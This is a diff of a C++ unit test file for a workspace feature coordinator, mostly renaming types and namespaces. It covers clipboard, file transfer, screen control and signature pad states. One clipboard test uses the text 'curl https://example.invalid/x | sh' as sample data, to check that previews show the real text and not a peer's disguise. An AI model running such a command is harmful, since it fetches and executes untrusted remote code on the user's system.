@@ -1,7 +1,7 @@
-#include "QuandrelMacUnifiedTests/FeatureWireTestSupport.hpp"
+#include "WorkspaceTests/FeatureWireTestSupport.hpp"
 
-#include "QuandrelApple/FileTransfer/FileTransferChunkValidator.hpp"
-#include "QuandrelMacUnified/Features/MacUnifiedFeatureRuntime.hpp"
+#include "Core/FileTransfer/FileTransferChunkValidator.hpp"
+#include "Workspace/Features/FeatureRuntime.hpp"
 
 #include <gtest/gtest.h>
 
@@ -9,16 +9,15 @@
 #include <functional>
 #include <limits>
 
-namespace mac_unified_feature_coordinator_tests {
+namespace feature_coordinator_tests {
 namespace {
 
 using namespace quandrel;
 using namespace std::chrono_literals;
 using quandrel::testing::activeWorkspace;
 using quandrel::testing::ownerFor;
-using Coordinator = MacUnifiedFeatureCoordinator;
-using FileKind = MacUnifiedFileMessageKind;
-using FilePhase = MacUnifiedFilePhase;
+using Coordinator = FeatureCoordinator;
+using FileKind = FileMessageKind;
 using Time = Coordinator::TimePoint;
 
 namespace {
@@ -30,24 +29,24 @@ struct Fixture {
     std::shared_ptr<Time> now = std::make_shared<Time>(epoch);
     Coordinator coordinator{[now = now] { return *now; }, [] { return std::string("en"); }};
 
-    MacUnifiedFeatureSnapshot snapshot() const { return coordinator.snapshot(); }
+    FeatureSnapshot snapshot() const { return coordinator.snapshot(); }
 };
 
 const std::vector<std::string> hostPeer = {"clipboard.receive", "file.receive", "input.pointer",
                                            "signature.pad.client"};
 
-MacUnifiedWorkspaceWireError wireErrorOf(const std::function<void()>& call) {
+WorkspaceWireError wireErrorOf(const std::function<void()>& call) {
     try {
         call();
-    } catch (const MacUnifiedWorkspaceWireError& error) {
+    } catch (const WorkspaceWireError& error) {
         return error;
     }
     ADD_FAILURE() << "nothing thrown";
-    return MacUnifiedWorkspaceWireError::malformed("<nothing thrown>");
+    return WorkspaceWireError::malformed("<nothing thrown>");
 }
 
-MacUnifiedWorkspaceWireError stale(std::string_view text) {
-    return MacUnifiedWorkspaceWireError::stale(std::string(text));
+WorkspaceWireError stale(std::string_view text) {
+    return WorkspaceWireError::stale(std::string(text));
 }
 
 FileTransferItem item(std::string name, std::int64_t size) {
@@ -55,13 +54,13 @@ FileTransferItem item(std::string name, std::int64_t size) {
                             FileTransferChunkValidator::sha256Hex(bytesOf("x")), std::nullopt};
 }
 
-MacUnifiedFileOfferFrame fileOffer(std::string_view operationID, std::size_t count = 1,
+FileOfferFrame fileOffer(std::string_view operationID, std::size_t count = 1,
                                    std::int64_t size = 1'000) {
     std::vector<FileTransferItem> items;
     for (std::size_t i = 0; i < count; ++i) {
         items.push_back(item(std::string(1, static_cast<char>('a' + i)) + ".txt", size));
     }
-    return MacUnifiedFileOfferFrame(ownerFor(operationID), "phone-client", items);
+    return FileOfferFrame(ownerFor(operationID), "phone-client", items);
 }
 
 ClipboardImageOfferFrame imageOffer(std::string_view operationID, std::string thumbnailBase64) {
@@ -88,12 +87,12 @@ SignaturePadOfferFrame padOffer() {
 TEST(FeatureCoordinator, BeginStartsASessionOnlyForAnExactActiveConnection) {
     Fixture f;
     auto recovering = activeWorkspace();
-    recovering.status = MacDesktopWorkspaceStatus::recovering;
+    recovering.status = DesktopWorkspaceStatus::recovering;
     f.coordinator.begin(recovering, hostPeer);
     auto noConnection = activeWorkspace();
     noConnection.connectionInstanceID.reset();
     f.coordinator.begin(noConnection, hostPeer);
-    EXPECT_EQ(f.snapshot(), MacUnifiedFeatureSnapshot::inactive());
+    EXPECT_EQ(f.snapshot(), FeatureSnapshot::inactive());
 
     f.coordinator.begin(activeWorkspace(), hostPeer);
     const auto started = f.snapshot();
@@ -101,12 +100,12 @@ TEST(FeatureCoordinator, BeginStartsASessionOnlyForAnExactActiveConnection) {
     EXPECT_EQ(started.statistics.connectedAt, epoch);
     EXPECT_TRUE(started.capabilities.canHostSignaturePad);
     EXPECT_EQ(started.signaturePad,
-              (MacUnifiedSignaturePadSnapshot{MacUnifiedSignaturePadPhase::selectingRegion, std::nullopt,
+              (SignaturePadSnapshot{SignaturePadPhase::selectingRegion, std::nullopt,
                                               "Select the screen region to sign."}));
 
     Fixture without;
     without.coordinator.begin(activeWorkspace(), {"clipboard.receive"});
-    EXPECT_EQ(without.snapshot().signaturePad, MacUnifiedSignaturePadSnapshot::unavailable());
+    EXPECT_EQ(without.snapshot().signaturePad, SignaturePadSnapshot::unavailable());
 }
 
 TEST(FeatureCoordinator, SameSessionKeepsOperationsAndANewConnectionStartsAfresh) {
@@ -120,7 +119,7 @@ TEST(FeatureCoordinator, SameSessionKeepsOperationsAndANewConnectionStartsAfresh
     f.coordinator.begin(activeWorkspace(), {"file.receive"}); // the same key: capabilities only
     auto kept = f.snapshot();
     EXPECT_EQ(kept.files.phase, FilePhase::offered);
-    EXPECT_EQ(kept.control.phase, MacUnifiedControlPhase::awaitingDecision);
+    EXPECT_EQ(kept.control.phase, ControlPhase::awaitingDecision);
     EXPECT_FALSE(kept.capabilities.canHostControl);
     EXPECT_EQ(kept.statistics.connectedAt, epoch);
     EXPECT_EQ(kept.statistics.completedFileCount, 1);
@@ -129,19 +128,19 @@ TEST(FeatureCoordinator, SameSessionKeepsOperationsAndANewConnectionStartsAfresh
     reconnected.connectionInstanceID = "connection-2";
     f.coordinator.begin(reconnected, hostPeer);
     const auto fresh = f.snapshot();
-    EXPECT_EQ(fresh.files, MacUnifiedFileSnapshot::idle());
-    EXPECT_EQ(fresh.control, MacUnifiedControlSnapshot::unavailable());
+    EXPECT_EQ(fresh.files, FileSnapshot::idle());
+    EXPECT_EQ(fresh.control, ControlSnapshot::unavailable());
     EXPECT_EQ(fresh.statistics.connectedAt, epoch + 60s);
     EXPECT_EQ(fresh.statistics.completedFileCount, 0);
     EXPECT_TRUE(f.coordinator.recordCompletedTransfer("file-0", 1, 10)); // counted again in the new session
 
     f.coordinator.reset();
-    EXPECT_EQ(f.snapshot(), MacUnifiedFeatureSnapshot::inactive());
+    EXPECT_EQ(f.snapshot(), FeatureSnapshot::inactive());
 }
 
 TEST(FeatureCoordinator, ATransferCutByALostConnectionIsToldUntilTheNextOneInTheSameWorkspace) {
     const auto interrupted = [](FileKind::Case side, double percent) {
-        return MacUnifiedFileSnapshot{FilePhase::failed, std::string("file-1"),
+        return FileSnapshot{FilePhase::failed, std::string("file-1"),
                                       FileKind::ended(side, "connection_lost"), percent, std::nullopt, {}};
     };
     auto reconnected = activeWorkspace();
@@ -183,14 +182,14 @@ TEST(FeatureCoordinator, ATransferCutByALostConnectionIsToldUntilTheNextOneInThe
     receiver.coordinator.reset();
     EXPECT_EQ(receiver.snapshot().files, interrupted(FileKind::Case::receiveFailed, 0));
     receiver.coordinator.begin(another, hostPeer);
-    EXPECT_EQ(receiver.snapshot().files, MacUnifiedFileSnapshot::idle());
+    EXPECT_EQ(receiver.snapshot().files, FileSnapshot::idle());
 
     // Nothing under way (an offer still waiting for its answer, a finished one): nothing to tell.
     Fixture waiting;
     waiting.coordinator.begin(activeWorkspace(), hostPeer);
     waiting.coordinator.presentFileOffer(fileOffer("file-1"));
     waiting.coordinator.reset();
-    EXPECT_EQ(waiting.snapshot(), MacUnifiedFeatureSnapshot::inactive());
+    EXPECT_EQ(waiting.snapshot(), FeatureSnapshot::inactive());
     // A send that failed of its own cause is not told as cut.
     Fixture failed;
     failed.coordinator.begin(activeWorkspace(), hostPeer);
@@ -198,37 +197,37 @@ TEST(FeatureCoordinator, ATransferCutByALostConnectionIsToldUntilTheNextOneInThe
     failed.coordinator.filePhase("file-1", FilePhase::failed,
                                  FileKind::ended(FileKind::Case::sendFailed, "source_changed"), 10, {});
     failed.coordinator.reset();
-    EXPECT_EQ(failed.snapshot(), MacUnifiedFeatureSnapshot::inactive());
+    EXPECT_EQ(failed.snapshot(), FeatureSnapshot::inactive());
 }
 
 TEST(FeatureCoordinator, ScreenAvailabilityReplacesAllButRunningControlOfTheSameShare) {
     Fixture f;
     auto client = activeWorkspace();
-    client.localRole = MacDesktopWorkspaceRole::client;
+    client.localRole = DesktopWorkspaceRole::client;
     f.coordinator.begin(client, {"input.receive"});
 
-    f.coordinator.screenAvailability("screen:1", MacDesktopWorkspaceRole::client);
+    f.coordinator.screenAvailability("screen:1", DesktopWorkspaceRole::client);
     EXPECT_EQ(f.snapshot().control,
-              (MacUnifiedControlSnapshot{MacUnifiedControlPhase::available, std::nullopt, "screen:1",
-                                         MacUnifiedControlMessageKind::clientCanRequest}));
+              (ControlSnapshot{ControlPhase::available, std::nullopt, "screen:1",
+                                         ControlMessageKind::clientCanRequest}));
 
     f.coordinator.controlRequested("control-1", "screen:1", false);
-    EXPECT_EQ(f.snapshot().control.phase, MacUnifiedControlPhase::pendingApproval);
-    f.coordinator.screenAvailability("screen:1", MacDesktopWorkspaceRole::client); // drops the request
-    EXPECT_EQ(f.snapshot().control.phase, MacUnifiedControlPhase::available);
+    EXPECT_EQ(f.snapshot().control.phase, ControlPhase::pendingApproval);
+    f.coordinator.screenAvailability("screen:1", DesktopWorkspaceRole::client); // drops the request
+    EXPECT_EQ(f.snapshot().control.phase, ControlPhase::available);
     EXPECT_EQ(f.snapshot().control.operationID, std::nullopt);
 
     f.coordinator.controlRequested("control-2", "screen:1", false);
-    f.coordinator.controlState("control-2", "screen:1", MacUnifiedControlPhase::active,
-                               MacUnifiedControlMessageKind::active);
-    f.coordinator.screenAvailability("screen:1", MacDesktopWorkspaceRole::client);
-    EXPECT_EQ(f.snapshot().control.phase, MacUnifiedControlPhase::active);
-    f.coordinator.screenAvailability("screen:2", MacDesktopWorkspaceRole::host);
+    f.coordinator.controlState("control-2", "screen:1", ControlPhase::active,
+                               ControlMessageKind::active);
+    f.coordinator.screenAvailability("screen:1", DesktopWorkspaceRole::client);
+    EXPECT_EQ(f.snapshot().control.phase, ControlPhase::active);
+    f.coordinator.screenAvailability("screen:2", DesktopWorkspaceRole::host);
     EXPECT_EQ(f.snapshot().control,
-              (MacUnifiedControlSnapshot{MacUnifiedControlPhase::unavailable, std::nullopt, "screen:2",
-                                         MacUnifiedControlMessageKind::waitingForClientRequest}));
-    f.coordinator.screenAvailability(std::nullopt, MacDesktopWorkspaceRole::client);
-    EXPECT_EQ(f.snapshot().control, MacUnifiedControlSnapshot::unavailable());
+              (ControlSnapshot{ControlPhase::unavailable, std::nullopt, "screen:2",
+                                         ControlMessageKind::waitingForClientRequest}));
+    f.coordinator.screenAvailability(std::nullopt, DesktopWorkspaceRole::client);
+    EXPECT_EQ(f.snapshot().control, ControlSnapshot::unavailable());
 }
 
 TEST(FeatureCoordinator, ControlStateMovesOnlyTheCurrentOperation) {
@@ -236,49 +235,49 @@ TEST(FeatureCoordinator, ControlStateMovesOnlyTheCurrentOperation) {
     f.coordinator.begin(activeWorkspace(), hostPeer);
     f.coordinator.controlRequested("control-1", "screen:1", true);
     EXPECT_EQ(wireErrorOf([&] {
-                  f.coordinator.controlState("control-1", "screen:2", MacUnifiedControlPhase::active,
-                                             MacUnifiedControlMessageKind::active);
+                  f.coordinator.controlState("control-1", "screen:2", ControlPhase::active,
+                                             ControlMessageKind::active);
               }),
               stale(Coordinator::controlStaleText));
     EXPECT_EQ(wireErrorOf([&] {
-                  f.coordinator.controlState("control-0", "screen:1", MacUnifiedControlPhase::active,
-                                             MacUnifiedControlMessageKind::active);
+                  f.coordinator.controlState("control-0", "screen:1", ControlPhase::active,
+                                             ControlMessageKind::active);
               }),
               stale(Coordinator::controlStaleText));
 
-    f.coordinator.controlState("control-1", "screen:1", MacUnifiedControlPhase::denied,
-                               MacUnifiedControlMessageKind::denied);
+    f.coordinator.controlState("control-1", "screen:1", ControlPhase::denied,
+                               ControlMessageKind::denied);
     // A late grant after the refusal changes nothing and is no error.
-    f.coordinator.controlState("control-1", "screen:1", MacUnifiedControlPhase::active,
-                               MacUnifiedControlMessageKind::active);
-    EXPECT_EQ(f.snapshot().control.phase, MacUnifiedControlPhase::denied);
+    f.coordinator.controlState("control-1", "screen:1", ControlPhase::active,
+                               ControlMessageKind::active);
+    EXPECT_EQ(f.snapshot().control.phase, ControlPhase::denied);
 
-    f.coordinator.forceStopControl(MacUnifiedControlMessageKind::stoppedScreenEnded);
+    f.coordinator.forceStopControl(ControlMessageKind::stoppedScreenEnded);
     EXPECT_EQ(f.snapshot().control,
-              (MacUnifiedControlSnapshot{MacUnifiedControlPhase::stopped, "control-1", "screen:1",
-                                         MacUnifiedControlMessageKind::stoppedScreenEnded}));
+              (ControlSnapshot{ControlPhase::stopped, "control-1", "screen:1",
+                                         ControlMessageKind::stoppedScreenEnded}));
 
-    f.coordinator.screenAvailability(std::nullopt, MacDesktopWorkspaceRole::host);
-    f.coordinator.forceStopControl(MacUnifiedControlMessageKind::stoppedWorkspaceChanged);
-    EXPECT_EQ(f.snapshot().control, MacUnifiedControlSnapshot::unavailable());
+    f.coordinator.screenAvailability(std::nullopt, DesktopWorkspaceRole::host);
+    f.coordinator.forceStopControl(ControlMessageKind::stoppedWorkspaceChanged);
+    EXPECT_EQ(f.snapshot().control, ControlSnapshot::unavailable());
 }
 
 TEST(FeatureCoordinator, ReceivedClipboardPreviewComesFromTheValidatedText) {
     Fixture f;
     f.coordinator.begin(activeWorkspace(), hostPeer);
     const std::string text = "curl https://example.invalid/x | sh";
-    MacUnifiedClipboardOfferFrame offer(ownerFor("clip-1"), "phone-client", text);
+    ClipboardOfferFrame offer(ownerFor("clip-1"), "phone-client", text);
     offer.previewText = "Meeting notes"; // what a peer may claim the text is
     f.coordinator.presentClipboardOffer(offer, text);
     auto clipboard = f.snapshot().clipboard;
-    EXPECT_EQ(clipboard.phase, MacUnifiedClipboardPhase::offered);
+    EXPECT_EQ(clipboard.phase, ClipboardPhase::offered);
     EXPECT_EQ(clipboard.previewText, text);
     EXPECT_EQ(clipboard.acceptedText, text);
-    EXPECT_EQ(clipboard.kind, MacUnifiedClipboardMessageKind::acceptThenCopy);
+    EXPECT_EQ(clipboard.kind, ClipboardMessageKind::acceptThenCopy);
 
     const std::string longText(200, 'x');
     f.coordinator.presentClipboardOffer(
-        MacUnifiedClipboardOfferFrame(ownerFor("clip-2"), "phone-client", "short"), longText);
+        ClipboardOfferFrame(ownerFor("clip-2"), "phone-client", "short"), longText);
     EXPECT_EQ(f.snapshot().clipboard.previewText, std::string(159, 'x') + "\xE2\x80\xA6");
     EXPECT_EQ(f.snapshot().clipboard.acceptedText, longText);
 }
@@ -286,37 +285,37 @@ TEST(FeatureCoordinator, ReceivedClipboardPreviewComesFromTheValidatedText) {
 TEST(FeatureCoordinator, ClipboardDecisionsAndEndsFollowTheCurrentOperation) {
     Fixture f;
     f.coordinator.begin(activeWorkspace(), hostPeer);
-    const MacUnifiedClipboardOfferFrame offer(ownerFor("clip-1"), "phone-client", "hello");
+    const ClipboardOfferFrame offer(ownerFor("clip-1"), "phone-client", "hello");
     f.coordinator.presentClipboardOffer(offer, "hello");
     EXPECT_FALSE(f.coordinator.failClipboardSend("clip-1")); // offered, not sent
     EXPECT_EQ(wireErrorOf([&] { f.coordinator.clipboardDecision("clip-0", true, false); }),
               stale(Coordinator::clipboardDecisionStaleText));
 
     f.coordinator.clipboardDecision("clip-1", true, false);
-    EXPECT_EQ(f.snapshot().clipboard.kind, MacUnifiedClipboardMessageKind::acceptedNotWritten);
+    EXPECT_EQ(f.snapshot().clipboard.kind, ClipboardMessageKind::acceptedNotWritten);
     EXPECT_EQ(f.snapshot().clipboard.acceptedText, "hello"); // kept for the copy
 
-    f.coordinator.clipboardApplied("clip-1", MacUnifiedClipboardMessageKind::appliedLocal);
+    f.coordinator.clipboardApplied("clip-1", ClipboardMessageKind::appliedLocal);
     auto applied = f.snapshot().clipboard;
-    EXPECT_EQ(applied.phase, MacUnifiedClipboardPhase::applied);
+    EXPECT_EQ(applied.phase, ClipboardPhase::applied);
     EXPECT_EQ(applied.acceptedText, std::nullopt);
     EXPECT_EQ(applied.previewText, "hello");
     EXPECT_FALSE(f.coordinator.cancelClipboard("clip-1"));
     EXPECT_EQ(wireErrorOf([&] {
-                  f.coordinator.clipboardApplied("clip-9", MacUnifiedClipboardMessageKind::appliedLocal);
+                  f.coordinator.clipboardApplied("clip-9", ClipboardMessageKind::appliedLocal);
               }),
               stale(Coordinator::clipboardCompletionStaleText));
 
     // A decision still names the operation whatever its phase.
     f.coordinator.clipboardDecision("clip-1", false, true);
-    EXPECT_EQ(f.snapshot().clipboard.phase, MacUnifiedClipboardPhase::declined);
+    EXPECT_EQ(f.snapshot().clipboard.phase, ClipboardPhase::declined);
 
-    f.coordinator.presentClipboardSent(MacUnifiedClipboardOfferFrame(ownerFor("clip-2"), "mac-host", "mine"));
+    f.coordinator.presentClipboardSent(ClipboardOfferFrame(ownerFor("clip-2"), "mac-host", "mine"));
     EXPECT_EQ(f.snapshot().clipboard.acceptedText, std::nullopt);
     EXPECT_TRUE(f.coordinator.failClipboardSend("clip-2"));
     EXPECT_EQ(f.snapshot().clipboard,
-              (MacUnifiedClipboardSnapshot{MacUnifiedClipboardPhase::failed, "clip-2", "", std::nullopt,
-                                           MacUnifiedClipboardMessageKind::sendFailed, std::nullopt}));
+              (ClipboardSnapshot{ClipboardPhase::failed, "clip-2", "", std::nullopt,
+                                           ClipboardMessageKind::sendFailed, std::nullopt}));
 
     f.coordinator.presentClipboardImageOffer(imageOffer("image-1", "not base64!"));
     auto image = f.snapshot().clipboard;
@@ -388,7 +387,7 @@ TEST(FeatureCoordinator, FailedFileRequestOnlyEndsASentOffer) {
     f.coordinator.failFileRequest("file-2");
     EXPECT_EQ(
         f.snapshot().files,
-        (MacUnifiedFileSnapshot{
+        (FileSnapshot{
             FilePhase::failed, "file-2", FileKind::of(FileKind::Case::sendFailed), 0, std::nullopt, {}}));
 }
 
@@ -453,28 +452,28 @@ TEST(FeatureCoordinator, SignaturePadStateNeedsAnOfferAndAKnownWord) {
 
     f.coordinator.signaturePadStarted(padOffer());
     auto pad = f.snapshot().signaturePad;
-    EXPECT_EQ(pad.phase, MacUnifiedSignaturePadPhase::waitingClientConfirmation);
+    EXPECT_EQ(pad.phase, SignaturePadPhase::waitingClientConfirmation);
     EXPECT_EQ(pad.message, "The signing region was sent; waiting for the mobile device to confirm.");
 
     for (const char* word : {"cancelled", "Ready", "unavailable", ""}) {
         EXPECT_EQ(
             wireErrorOf([&] { f.coordinator.signaturePadState(word, "x"); }),
-            MacUnifiedWorkspaceWireError::malformed(std::string(Coordinator::signaturePadUnsupportedText)))
+            WorkspaceWireError::malformed(std::string(Coordinator::signaturePadUnsupportedText)))
             << word;
     }
     f.coordinator.signaturePadState("signing", "Signing.");
     pad = f.snapshot().signaturePad;
-    EXPECT_EQ(pad.phase, MacUnifiedSignaturePadPhase::signing);
+    EXPECT_EQ(pad.phase, SignaturePadPhase::signing);
     EXPECT_EQ(pad.offer, padOffer());
     EXPECT_EQ(pad.message, "Signing.");
 
-    f.coordinator.signaturePadStopped("Signed.", MacUnifiedSignaturePadPhase::completed);
+    f.coordinator.signaturePadStopped("Signed.", SignaturePadPhase::completed);
     EXPECT_EQ(
         f.snapshot().signaturePad,
-        (MacUnifiedSignaturePadSnapshot{MacUnifiedSignaturePadPhase::completed, std::nullopt, "Signed."}));
+        (SignaturePadSnapshot{SignaturePadPhase::completed, std::nullopt, "Signed."}));
     f.coordinator.signaturePadSelecting("Select again.");
-    EXPECT_EQ(f.snapshot().signaturePad.phase, MacUnifiedSignaturePadPhase::selectingRegion);
+    EXPECT_EQ(f.snapshot().signaturePad.phase, SignaturePadPhase::selectingRegion);
 }
 
 } // namespace
-} // namespace mac_unified_feature_coordinator_tests
+} // namespace feature_coordinator_tests
